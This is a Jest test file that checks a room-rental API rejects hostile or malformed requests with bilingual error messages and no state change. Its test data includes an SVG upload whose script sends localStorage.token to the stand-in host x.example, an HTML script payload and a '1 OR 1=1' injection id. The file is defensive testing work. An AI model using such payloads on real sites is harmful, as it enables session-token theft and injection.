/** @jest-environment node */
import axios from 'axios';
import { startDevServer, type DevServer } from '../server';
import { allRoutes, rootRoutes } from '../routes';
import { chatOf } from '../chat';
import { multipartBody as multipart, type FormPart as Part } from '../testing';

/** The server as tests and the preview run it, and as a production run starts it. */
let servers: { mode: string; server: DevServer }[];
beforeAll(async () => {
  const development = await startDevServer({ routes: allRoutes, rootRoutes, fixedTokens: true });
  const env = process.env.NODE_ENV;
  process.env.NODE_ENV = 'production';
  try {
    servers = [
      { mode: 'development', server: development },
      { mode: 'production', server: await startDevServer({ routes: allRoutes, rootRoutes, fixedTokens: true }) },
    ];
  } finally {
    process.env.NODE_ENV = env;
  }
});
afterAll(() => Promise.all(servers.map(({ server }) => server.close())));

type Body = Record<string, unknown> | ReturnType<typeof multipart> | undefined;

async function send(server: DevServer, method: string, path: string, body: Body, lang: string) {
  const isForm = !!body && Buffer.isBuffer(body.body);
  const res = await axios.request({
    url: server.url + path.replace('{piotrListing}', String(piotrListing(server))),
    method,
    headers: { Authorization: 'Bearer dev-token-anna', 'Accept-Language': lang, ...(isForm ? { 'Content-Type': (body as { type: string }).type } : {}) },
    data: isForm ? (body as { body: Buffer }).body : body,
    validateStatus: () => true,
    maxBodyLength: Infinity,
  });
  return { status: res.status, message: (res.data as { message?: unknown } | undefined)?.message };
}

const piotrListing = (server: DevServer) => (server.db.listings as { id: number; owner_id: number }[]).find((l) => l.owner_id === 2)!.id;

/** Everything the server holds that a request could change. */
function state(server: DevServer): string {
  const { db } = server;
  const plain = (_k: string, v: unknown) => (v instanceof Map ? [...v.keys()] : v instanceof Set ? [...v] : Buffer.isBuffer(v) ? v.length : v);
  return JSON.stringify({ users: db.users, listings: db.listings, extra: db.extra, tokens: [...db.tokens], chat: chatOf(db).messages, nextId: db.nextId }, plain);
}

const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x.example/?"+localStorage.token)</script></svg>');
const svgPhoto: Part = { field: 'image', value: SVG, file: { name: 'me.svg', type: 'image/svg+xml' } };
const htmlPhoto: Part = { field: 'image', value: Buffer.from('<script>alert(1)</script>'), file: { name: 'me.png', type: 'text/html' } };
const stay = { renting_from: '2027-09-01', renting_to: '2028-08-31', stay_length: 12, deposit: 2400 };
const listing = {
  title: 'A bright room by the park',
  city_id: '1',
  district: 'Mokotów',
  address: 'ul. Puławska 1',
  listing_type: 'private_room',
  property_type: 'room',
  monthly_rent: '1500',
  latitude: '52.2',
  longitude: '21.0',
};
const many = (n: number, f: (i: number) => string = (i) => `x${i}`) => Array.from({ length: n }, (_, i) => f(i));

const cases: [family: string, what: string, method: string, path: string, body: Body, status: number][] = [
  ['profile', 'a first name of 99,000 characters', 'PUT', '/v1/users/1', multipart({ first_name: 'A'.repeat(99_000) }), 422],
  ['profile', 'an about text over 500 characters', 'PUT', '/v1/users/1', multipart({ about: 'a'.repeat(501) }), 422],
  ['profile', 'a birth date of 31 February', 'PUT', '/v1/users/1', multipart({ dob: '1990-02-31' }), 422],
  ['profile', 'a stay of a billion months', 'PUT', '/v1/users/1', multipart({ minimum_stay: '1000000000' }), 422],
  ['profile', 'a stay beyond the bound', 'PUT', '/v1/users/1', multipart({ maximum_stay: '121' }), 422],
  ['profile', 'a budget over 9999', 'PUT', '/v1/users/1', multipart({ monthly_budget: '10000' }), 422],
  ['profile', 'more preferred cities than the bound', 'PUT', '/v1/users/1', multipart({ preferred_cities: many(51) }), 422],
  ['profile', 'a district name of 101 characters', 'PUT', '/v1/users/1', multipart({ preferred_district: ['d'.repeat(101)] }), 422],
  ['profile', 'a language twice', 'PUT', '/v1/users/1', multipart({ language: ['pl', 'pl'] }), 422],
  ['profile', 'a preference twice', 'PUT', '/v1/users/1', multipart({ preferences: ['pets_true', 'pets_false'] }), 422],
  ['profile', 'an SVG photo with a script', 'PUT', '/v1/users/1', multipart({ first_name: 'Anna' }, [svgPhoto]), 422],
  ['profile', 'an HTML page as a photo', 'PUT', '/v1/users/1', multipart({ first_name: 'Anna' }, [htmlPhoto]), 422],
  ['profile', 'another user’s profile', 'PUT', '/v1/users/2', multipart({ first_name: 'Hacked' }), 403],
  ['questionnaire', '10,000 answers', 'PUT', '/v1/users/1', { music: many(10_000) }, 422],
  ['questionnaire', 'one answer over the maximum of a list', 'PUT', '/v1/users/1', { music: ['rock', 'jazz', 'blues', 'pop'] }, 422],
  ['questionnaire', 'an answer of 101 characters', 'PUT', '/v1/users/1', { sports: ['s'.repeat(101)] }, 422],
  ['users', 'a search with an empty text', 'GET', '/v1/users?search=', undefined, 422],
  ['users', 'a search with one character', 'GET', '/v1/users?search=a&allowSearch=true', undefined, 422],
  ['users', 'an age range beyond any age', 'GET', '/v1/users?age_lower=1&age_upper=1e9', undefined, 422],
  ['users', 'a stay filter beyond the bound', 'GET', '/v1/users?minimum_stay=121', undefined, 422],
  ['users', 'a user id that is not a number', 'GET', '/v1/users/1%20OR%201=1', undefined, 400],
  ['stay request', 'a start date of 100 KB', 'POST', '/v1/listings/{piotrListing}/send-request', { ...stay, renting_from: 'x'.repeat(100_000) }, 422],
  ['stay request', 'a stay of a billion months', 'POST', '/v1/listings/{piotrListing}/send-request', { ...stay, stay_length: 1e9 }, 422],
  ['stay request', 'an end before the start', 'POST', '/v1/listings/{piotrListing}/send-request', { ...stay, renting_to: '2027-08-31' }, 422],
  ['stay request', 'an end on the start day', 'POST', '/v1/listings/{piotrListing}/send-request', { ...stay, renting_to: stay.renting_from }, 422],
  ['stay request', 'a date of 30 February', 'POST', '/v1/listings/{piotrListing}/send-request', { ...stay, renting_from: '2027-02-30' }, 422],
  ['stay request', 'a deposit beyond the bound', 'POST', '/v1/listings/{piotrListing}/send-request', { ...stay, deposit: 1e12 }, 422],
  ['publish', 'a title of 201 characters', 'POST', '/v1/listings', multipart({ ...listing, title: 't'.repeat(201) }), 422],
  ['publish', 'more details than the bound', 'POST', '/v1/listings', multipart({ ...listing, more_detail: 'm'.repeat(2001) }), 422],
  ['publish', '51 bedrooms', 'POST', '/v1/listings', multipart({ ...listing, bedroom_count: '51' }), 422],
  ['publish', 'half a bathroom', 'POST', '/v1/listings', multipart({ ...listing, bathroom_count: '1.5' }), 422],
  ['publish', 'a rent beyond the bound', 'POST', '/v1/listings', multipart({ ...listing, monthly_rent: '1e12' }), 422],
  ['publish', 'a stay beyond the bound', 'POST', '/v1/listings', multipart({ ...listing, maximum_stay: '121' }), 422],
  ['publish', 'a month 13', 'POST', '/v1/listings', multipart({ ...listing, availability_from: '2027-13-01' }), 422],
  ['publish', 'an unknown preferred tenant', 'POST', '/v1/listings', multipart({ ...listing, preferred_tenant_gender: 'robots' }), 422],
  ['publish', 'more amenities than the bound', 'POST', '/v1/listings', multipart({ ...listing, amneties: many(51) }), 422],
  ['publish', 'an SVG photo', 'POST', '/v1/listings', multipart(listing, [svgPhoto]), 422],
  ['publish', 'an edit of someone else’s listing', 'PUT', '/v1/listings/{piotrListing}', multipart(listing), 403],
  ['new city', 'a city name of 101 characters', 'POST', '/v1/locations/requests', { name: 'c'.repeat(101), email: 'anna@example.com' }, 422],
  ['new city', 'an address that is no address', 'POST', '/v1/locations/requests', { name: 'Lublin', email: 'anna' }, 422],
  ['new city', 'a description over the bound', 'POST', '/v1/locations/requests', { name: 'Lublin', email: 'anna@example.com', description: 'd'.repeat(2001) }, 422],
  ['account', 'a new password of 129 characters', 'POST', '/v1/auth/change-password', { password: 'Secret123', new_password: `a1${'b'.repeat(127)}`, confirm_new_password: `a1${'b'.repeat(127)}` }, 422],
  ['account', 'an e-mail address of 300 characters', 'POST', '/v1/auth/add-email', { email: `${'a'.repeat(290)}@example.com` }, 422],
  ['account', 'a support message over 5000 characters', 'POST', '/v1/supports', { message: 'h'.repeat(5001) }, 422],
  ['account', 'a currency that is none', 'PUT', '/v1/users/1/preferences', { currency: 'BTC', push_notification: true }, 422],
  ['verification', 'a Google account linked to another user', 'POST', '/v1/auth/verify/google', { accountId: 'g-piotr', proofToken: 'google-id-token:g-piotr' }, 409],
  ['verification', 'a Facebook account linked to another user', 'POST', '/v1/auth/verify/facebook', { accountId: 'fb-tomasz', proofToken: 'facebook-access-token:fb-tomasz' }, 409],
  ['verification', 'a phone number of 20 digits', 'POST', '/v1/auth/verify/phone', { id: 1, phone: '1'.repeat(20), proofToken: `firebase-id-token:+48${'1'.repeat(20)}` }, 422],
  ['uploads', 'a file in another field', 'POST', '/v1/uploads', multipart({}, [{ field: 'other', value: 'x', file: { name: 'a.txt', type: 'text/plain' } }]), 400],
  ['uploads', 'no file at all', 'POST', '/v1/uploads', multipart({ multiple: 'x' }), 400],
];

describe.each(['development', 'production'])('hostile requests to the %s server: 4xx with a message in both languages, nothing changed', (mode) => {
  test.each(cases)('%s: %s', async (_family, _what, method, path, body, status) => {
    const { server } = servers.find((s) => s.mode === mode)!;
    const before = JSON.parse(state(server));
    const en = await send(server, method, path, body, 'en');
    const pl = await send(server, method, path, body, 'pl');
    expect([en.status, pl.status]).toEqual([status, status]);
    expect(en.message).toEqual(expect.any(String));
    expect(pl.message).toEqual(expect.any(String));
    expect(pl.message).not.toBe(en.message);
    expect(JSON.parse(state(server))).toEqual(before);
  });
});
